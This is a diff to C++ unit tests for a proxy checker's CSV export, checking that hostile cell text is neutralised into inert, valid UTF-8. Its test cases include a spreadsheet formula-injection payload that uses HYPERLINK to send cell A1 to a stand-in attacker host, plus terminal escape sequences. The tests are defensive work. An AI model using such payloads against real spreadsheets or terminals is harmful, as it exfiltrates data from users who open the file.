@@ -37,12 +37,64 @@ TEST(CheckReport, CsvHasOneHeaderRowAndQuotesOnlyWhereRfc4180NeedsIt)
               "10.0.0.1,3128,plain,no answer to the connect within the time-out,,,,80000.0,0\r\n");
 }
 
-TEST(CheckReport, CsvKeepsBytesThatAreNotUtf8AndQuotesLineBreaks)
+// What a peer or a downloaded list puts into a cell: the text a spreadsheet or a
+// terminal shows, never a formula it runs, an escape it obeys or bytes that break UTF-8.
+TEST(CheckReport, CsvCellsAreInertValidUtf8)
 {
-    const std::vector<dkProxy> proxies = {dkProxy(dkBytesToText("bad\xFF\xFEname"), "10.0.0.1", "1", 80)};
-    const std::string csv =
-        dkCheckResultsCsv(proxies, {Result(0, dkVerdict::Answered, std::string("a\rb\xC0", 4), 0, 0, 0, 4)});
-    EXPECT_NE(csv.find("bad\xFF\xFEname,answered,\"a\rb\xC0\",0.0,0.0,0.0,4\r\n"), std::string::npos) << csv;
+    struct Case
+    {
+        const char* what;
+        std::string bytes;
+        std::string cell;
+    };
+    const std::vector<Case> cases = {
+        {"a formula", "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\""},
+        {"plus", "+1+1", "'+1+1"},
+        {"minus", "-2+3", "'-2+3"},
+        {"at", "@SUM(1)", "'@SUM(1)"},
+        {"a leading tab", "\t=1", "'\xE2\x90\x89=1"},
+        {"a leading CR", "\r=1", "'\xE2\x90\x8D=1"},
+        {"a formula sign later on", "HTTP/1.1 200 =ok", "HTTP/1.1 200 =ok"},
+        {"bytes that are not UTF-8", std::string("\xFF\xFE\x00", 3), "\xEF\xBF\xBD\xEF\xBF\xBD\xE2\x90\x80"},
+        {"escape sequences", "\x1b]0;owned\x07\x1b[2J", "\xE2\x90\x9B]0;owned\xE2\x90\x87\xE2\x90\x9B[2J"},
+        {"DEL and a C1 control", "a\x7f\xC2\x9B" "b", "a\xE2\x90\xA1\xEF\xBF\xBD" "b"},
+        {"a surrogate and an overlong form", "\xED\xA0\x80\xC0\xAF",
+         "\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD"},
+        {"valid UTF-8 stays", "Caf\xC3\xA9 \xF0\x9F\x98\x80", "Caf\xC3\xA9 \xF0\x9F\x98\x80"},
+        {"a line break inside", "a\r\nb", "a\xE2\x90\x8D\xE2\x90\x8A" "b"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        const std::vector<dkProxy> proxies = {dkProxy("n", "10.0.0.1", "1", 80)};
+        const std::string csv = dkCheckResultsCsv(proxies, {Result(0, dkVerdict::OtherStatus, c.bytes)});
+        EXPECT_NE(csv.find(",answered with another status," + c.cell + ",,,0.0,0\r\n"), std::string::npos) << csv;
+    }
+}
+
+// Names and addresses come from downloaded lists; one the user typed as U+100080
+// and above is the byte it stands for, which is not UTF-8 on its own.
+TEST(CheckReport, CsvFromHostileListTextsIsValidUtf8)
+{
+    const std::vector<dkProxy> proxies = {
+        dkProxy(dkBytesToText("-bad\xFF\xFEname\x1b[31m"), "=1+1", "@80", 80),
+        dkProxy(wxString(wxUniChar(0x100080)) + wxString(wxUniChar(0x1000FF)), "10.0.0.1", "1", 80),
+    };
+    const std::string csv = dkCheckResultsCsv(
+        proxies, {Result(0, dkVerdict::Refused), Result(1, dkVerdict::Refused)});
+    EXPECT_NE(csv.find("'=1+1,'@80,'-bad\xEF\xBF\xBD\xEF\xBF\xBDname\xE2\x90\x9B[31m,refused"),
+              std::string::npos)
+        << csv;
+    EXPECT_NE(csv.find("10.0.0.1,1,\xEF\xBF\xBD\xEF\xBF\xBD,refused"), std::string::npos) << csv;
+    // The whole file, read by a strict reader: every character valid, no control
+    // character but the CR LF that end the rows.
+    const wxString text = dkBytesToText(csv);
+    for (wxUniChar c : text) {
+        const wxUint32 cp = c.GetValue();
+        EXPECT_FALSE(cp >= 0x100080 && cp <= 0x1000FF) << "a byte that is not UTF-8";
+        const bool control = cp != '\r' && cp != '\n' && (cp < 0x20 || cp == 0x7F);
+        EXPECT_FALSE(control) << "control character " << cp;
+    }
 }
 
 TEST(CheckReport, AnsweringProxiesAreThePlainAnswersInListOrder)
